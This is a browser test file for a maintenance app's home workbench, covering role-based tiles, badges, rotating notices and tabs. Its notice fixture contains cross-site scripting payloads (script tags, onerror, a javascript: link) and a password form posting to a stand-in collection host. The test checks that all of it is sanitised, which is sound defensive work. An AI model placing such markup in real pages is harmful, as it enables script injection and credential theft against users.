/*
 * Checks the home workbench in a browser for a section chief, a repairer and a user without roles:
 * which tiles, badges and cards each sees, and how notices, tabs and the back action behave. The
 * tests share one stack and its database, and each closes its own browser context. One test
 * dispatches an order and so changes the counts, which is why badges are compared with totals
 * asked from the API at that moment instead of fixed numbers. The notice inserted before the tests
 * must stay the newest, since two tests expect its title first.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Request } from 'playwright-core'
import { openPhone, shot, startStack, type Stack } from './harness'
import { apiGet, apiToken, CONSENTED, pullDown, signedIn, signInOn, top } from './home_support'
import { openHub } from './work_orders_support'

/** A 1 x 1 GIF. */
const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=='

// Markup that must not run or show: scripts, handlers, script URLs, forms and their fields,
// styles (this one would hide the text) and image sets (a way to load from elsewhere).
const NOTICE_HTML =
  '<p class="msg">请注意设备安全</p><img src="data:," onerror="parent.document.title=\'pwned\'"><script>parent.document.title="pwned"</script><a href="javascript:parent.alert(1)">链接</a>' +
  '<form action="https://collect.example/"><input name="pw" placeholder="请输入密码"><textarea>t</textarea><select><option>o</option></select><button>提交</button></form>' +
  `<style>.msg{display:none}</style><img class="pic" src="${PIXEL}" srcset="https://collect.example/x.png 2x">`

let stack: Stack
// Stamped with the stack's own clock, the notice sorts ahead of the earlier ones, which puts it
// first in the rotation and makes it the one that a tap on the card opens.
beforeAll(async () => {
  stack = await startStack()
  // The newest approved notice carries markup that must not run.
  stack.server.db
    .prepare("INSERT INTO notices (title, content, status, author, create_time) VALUES (?, ?, '审核通过', '测试', ?)")
    .run('设备安全提示', NOTICE_HTML, stack.now())
})
afterAll(() => stack?.close())

/**
 * Pairs a tile's title with the list whose total its badge shows. Only the total is read, so the
 * outreach path asks for a page of one row.
 */
const COUNTERS: [string, string][] = [
  ['分派工单', '/personalWorkbench/orderRepairListAllot'],
  ['待办工单', '/personalWorkbench/orderRepairListAllotedByStatusList?statusList%5B%5D=%E7%BB%B4%E4%BF%AE%E4%B8%AD&statusList%5B%5D=%E9%AA%8C%E6%94%B6%E4%B8%8D%E5%90%88%E6%A0%BC'],
  ['工单验收', '/personalWorkbench/orderRepairListAllCompleted?status=%E7%BB%B4%E4%BF%AE%E5%AE%8C%E6%88%90'],
  ['外联单审核', '/personalWorkbench/searchBySystemEngineerAndRoadCode?page=0&size=1'],
]

/** The badge each counter should show for this user: the server's count, none for "0" or no count. */
async function expectedBadges(username: string): Promise<Record<string, string | null>> {
  // The request carries this user's own token, so a list refused to the role comes back with a
  // status other than 200 and counts as no badge.
  const token = await apiToken(stack, username)
  const out: Record<string, string | null> = {}
  for (const [tile, path] of COUNTERS) {
    const { status, body } = await apiGet(stack, token, path)
    // The outreach reply wraps its page in data, while the other lists carry totalElements at the
    // top level.
    const total = status === 200 ? (tile === '外联单审核' ? body?.data?.totalElements : body?.totalElements) : undefined
    // A total of 3 becomes '3', the text a badge holds; 0, a missing total and a refused list
    // become null, which the tests read as no badge.
    out[tile] = typeof total === 'number' && total !== 0 ? String(total) : null
  }
  return out
}

describe('workbench', () => {
  it('shows a section chief his name, the dispatch tiles, counters, rotating notices and the chart', async () => {
    const { page, context } = await signedIn(stack, 'kezhang')
    await expect.poll(() => page.getByTestId('workbench-title').textContent()).toBe('张建国 机电管理中心')
    const tiles = page.locator('[data-testid="repair-card"] [data-tile]')
    // The arrays are compared whole, so an extra tile, a missing one or a changed order fails as
    // well.
    await expect.poll(() => tiles.evaluateAll((els) => els.map((e) => e.getAttribute('data-tile')))).toEqual(['故障报修', '分派工单', '工单验收'])
    await expect.poll(() => page.locator('[data-testid="inspection-card"] [data-tile]').evaluateAll((els) => els.map((e) => e.getAttribute('data-tile')))).toEqual(['已巡检设备', '已维护设备', '待维护设备'])
    // Counters as the database has them.
    const want = await expectedBadges('kezhang')
    // The other two counters are left out because the chief's repair card, checked above, has no
    // tile for them.
    for (const tile of ['分派工单', '工单验收']) {
      const badge = page.locator(`[data-tile="${tile}"] [data-testid="badge"]`)
      if (want[tile]) await expect.poll(() => badge.textContent()).toBe(want[tile])
      else expect(await badge.count()).toBe(0)
    }
    // On-duty counts from the database: admin dispatches; admin and weixiu1 troubleshoot; admin and gongcheng accept.
    await expect.poll(() => page.locator('[data-duty]').allTextContents()).toEqual(['调度：1人', '排查：2人', '结案：2人'])
    await page.locator('[data-testid="repair-rate-chart"] canvas').first().waitFor()
    // Notices rotate: the newest first, the next one after it.
    const title = page.getByTestId('notice-title')
    await expect.poll(() => title.textContent()).toBe('设备安全提示')
    await page.screenshot({ path: shot('workbench-kezhang') })
    // The wait is longer than the default so that the rotation has time to reach the second
    // notice. The first title has to be checked before this, or it may already have passed.
    await expect.poll(() => title.textContent(), { timeout: 9000 }).toBe('关于开展汛期机电设备专项检查的通知')
    // Brings the chart into view first: the mouse click below takes viewport coordinates, which
    // boundingBox gives for the current scroll position.
    await page.locator('.scroller').evaluate((e) => e.scrollTo(0, 640))
    // A tap on a bar shows its values.
    const chart = page.getByTestId('repair-rate-chart')
    const box = await chart.boundingBox()
    if (!box) throw new Error('no chart')
    // Aims at a point 30% across and halfway down the chart. The bars are drawn on a canvas, so
    // there is no element to click by selector.
    await page.mouse.click(box.x + box.width * 0.3, box.y + box.height * 0.5)
    // An enclosing div matches the text along with the one holding it, so the count can exceed
    // one.
    await expect.poll(() => chart.locator('div').filter({ hasText: '100' }).count()).toBeGreaterThan(0)
    await page.screenshot({ path: shot('workbench-kezhang-scrolled') })
    await context.close()
  })

  it('follows the database: a dispatched order leaves the dispatch counter after a pull-down', async () => {
    const { page, context } = await signedIn(stack, 'kezhang')
    const badge = page.locator('[data-tile="分派工单"] [data-testid="badge"]')
    const before = (await expectedBadges('kezhang'))['分派工单']
    // The subtraction at the end needs a number, so there must be at least one order waiting
    // before the dispatch.
    expect(before).not.toBeNull()
    await expect.poll(() => badge.textContent()).toBe(before)
    // The section chief dispatches one order to a repairer.
    const token = await apiToken(stack, 'kezhang')
    const order = (await apiGet(stack, token, '/personalWorkbench/orderRepairListAllot?page=0&size=1')).body.content[0]
    const weixiu1 = stack.server.db.prepare("SELECT id FROM users WHERE username = 'weixiu1'").get() as { id: number }
    // The order is sent through the API rather than the page, so the open workbench learns of it
    // only when it is refreshed. No content type is set, because fetch adds the multipart boundary
    // itself.
    const f = new FormData()
    f.set('id', String(order.id))
    f.append('operatorId[]', String(weixiu1.id))
    f.set('deadLine', '2999-01-01 00:00:00')
    const sent = await (await fetch(`${stack.api}/personalWorkbench/orderRepairListAllotedCountSend`, { method: 'POST', body: f, headers: { authorization: token } })).json()
    expect(sent).toBe(true)
    // Below the pinned toolbar.
    await pullDown(page, page.locator('.scroller'), { from: 120 })
    // A badge that read '5' must now read '4'; polling leaves time for the refresh to finish.
    await expect.poll(() => badge.textContent()).toBe(String(Number(before) - 1))
    await context.close()
  })

  it('opens a notice sanitised, in a sandbox', async () => {
    const { page, context } = await signedIn(stack, 'kezhang')
    await expect.poll(() => page.getByTestId('notice-title').textContent()).toBe('设备安全提示')
    await page.getByTestId('notice-card').click()
    const detail = top(page, '/webViewRichTextPage')
    await detail.waitFor()
    await expect.poll(() => detail.locator('.my-app-bar .title').textContent()).toBe('设备安全提示')
    const frame = page.frameLocator('[data-route="/webViewRichTextPage"] iframe')
    await expect.poll(() => frame.locator(".msg").textContent()).toBe('请注意设备安全')
    const html = await frame.locator('body').innerHTML()
    // Covers the script element, the image's error handler and the link's script URL in
    // NOTICE_HTML, in any letter case.
    expect(html).not.toMatch(/script|onerror|javascript:/i)
    // No form, field, style or image set is left; the text shows and the plain image stays.
    expect(await frame.locator('body').locator('form, input, textarea, select, button, style, [srcset]').count()).toBe(0)
    // The address stood in both the form's action and the image's srcset, so one check covers
    // both.
    expect(html).not.toContain('collect.example')
    // Text content can be read even from a hidden element, so visibility is checked separately:
    // had the notice's style survived, .msg would be there but not displayed.
    expect(await frame.locator('.msg').isVisible()).toBe(true)
    expect(await frame.locator('img.pic').count()).toBe(1)
    // Nothing the sanitiser might miss can run: the frame is sandboxed without scripts or the app's origin.
    expect(await page.locator('[data-route="/webViewRichTextPage"] iframe').getAttribute('sandbox')).toBe('')
    await page.screenshot({ path: shot('notice-detail') })
    await page.goBack()
    await page.locator('[data-route="/home"]').waitFor()
    await context.close()
  })

  it('shows a repairer the to-do tiles, the inspection tiles and the scan button', async () => {
    const { page, context } = await signedIn(stack, 'weixiu1')
    const tiles = page.locator('[data-testid="repair-card"] [data-tile]')
    await expect.poll(() => tiles.evaluateAll((els) => els.map((e) => e.getAttribute('data-tile')))).toEqual(['故障报修', '待办工单'])
    await expect.poll(() => page.locator('[data-testid="inspection-card"] [data-tile]').evaluateAll((els) => els.map((e) => e.getAttribute('data-tile')))).toEqual(['已巡检设备', '待巡检设备'])
    expect(await page.getByTestId('scan').count()).toBe(1)
    const more = await page.locator('.more-row').evaluateAll((els) => els.map((e) => e.getAttribute('data-tile')))
    expect(more).toEqual(['仓储备件', '设备管理', '统计分析', '今日态势', '设备在线率', '知识库', '事件管理'])
    const want = await expectedBadges('weixiu1')
    const badge = page.locator('[data-tile="待办工单"] [data-testid="badge"]')
    if (want['待办工单']) await expect.poll(() => badge.textContent()).toBe(want['待办工单'])
    await page.screenshot({ path: shot('workbench-weixiu1') })
    await context.close()
  })

  it('asks a repairer, on the workbench and in the repair hub, only for lists his role may see', async () => {
    // Opens the page without signing in, so that the listeners below are attached before the first
    // request of the sign-in goes out.
    const { page, context } = await openPhone(stack, { storage: CONSENTED })
    const refused: string[] = []
    // Holds the requests still under way. Both a finish and a failure remove one, otherwise a
    // failed request would keep the set from emptying.
    const pending = new Set<Request>()
    page.on('request', (r) => pending.add(r))
    page.on('requestfinished', (r) => pending.delete(r))
    page.on('requestfailed', (r) => pending.delete(r))
    page.on('response', (r) => {
      if (r.status() === 403) refused.push(new URL(r.url()).pathname)
    })
    await signInOn(page, 'weixiu1')
    // The hub's one outreach counter of a repairer goes out with the others.
    const outreach = page.waitForResponse((r) => r.url().includes('/personalWorkbench/searchByoperatorIdAndRoadCode'))
    const hub = await openHub(page)
    await outreach
    // The list of refusals is judged only after the traffic has settled, so a late 403 is still
    // caught.
    await expect.poll(() => pending.size).toBe(0)
    expect(refused).toEqual([])
    expect(await hub.locator('[data-tile]').evaluateAll((els) => els.map((e) => e.getAttribute('data-tile')))).toEqual(['故障报修', '待办工单', '待处理外联单', '工单查询'])
    await context.close()
  })

  it('shows a user without roles no tiles and no scan button', async () => {
    const { page, context } = await signedIn(stack, 'norole')
    // Waits for a card this user does get; without it the zero counts below would also hold on a
    // page that had not drawn yet.
    await page.locator('[data-testid="rate-card"]').waitFor()
    expect(await page.locator('[data-testid="repair-card"]').count()).toBe(0)
    expect(await page.locator('[data-testid="inspection-card"]').count()).toBe(0)
    expect(await page.locator('.more-row').count()).toBe(0)
    expect(await page.getByTestId('scan').count()).toBe(0)
    await page.locator('[data-testid="notice-card"]').waitFor()
    await page.locator('[data-testid="duty-card"]').waitFor()
    await page.screenshot({ path: shot('workbench-norole') })
    await context.close()
  })

  it('slides to a tapped tab in 200 ms, easing in and out, then shows only that tab', async () => {
    const { page, context } = await signedIn(stack, 'weixiu1')
    // The click and the readings run in one call inside the page, because a round trip between
    // them could outlast the 200 ms slide.
    const during = await page.evaluate(async () => {
      const track = document.querySelector('[data-testid="tab-track"]') as HTMLElement
      ;(document.querySelector('[data-tab-title="地图"]') as HTMLElement).click()
      // Vue updates the page in a microtask; reading the animations then starts the slide.
      for (let i = 0; i < 5; i++) await Promise.resolve()
      const moves = track.getAnimations().map((a) => [(a as CSSTransition).transitionProperty, a.effect?.getTiming().duration, a.effect?.getTiming().easing])
      const shown = Array.from(track.querySelectorAll<HTMLElement>('.tab-page'), (p) => getComputedStyle(p).visibility)
      return { moves, shown }
    })
    // Both tabs must be visible while the track moves; only after the slide is the first one
    // hidden, which the poll below waits for.
    expect(during).toEqual({ moves: [['transform', 200, 'ease-in-out']], shown: ['visible', 'visible'] })
    await expect.poll(() => page.locator('[data-tab="0"]').isVisible()).toBe(false)
    expect(await page.locator('[data-tab="1"]').isVisible()).toBe(true)
    await context.close()
  })

  it('refuses the back action on the home screen', async () => {
    const { page, context } = await signedIn(stack, 'weixiu1')
    // The navigation may be refused or time out, and that is not the failure looked for here, so
    // its error is dropped.
    await page.goBack().catch(() => {})
    // Nothing is expected to change, so there is no event to wait for; the pause gives an unwanted
    // navigation time to show.
    await page.waitForTimeout(300)
    expect(await page.locator('[data-route="/home"]').count()).toBe(1)
    await context.close()
  })
})
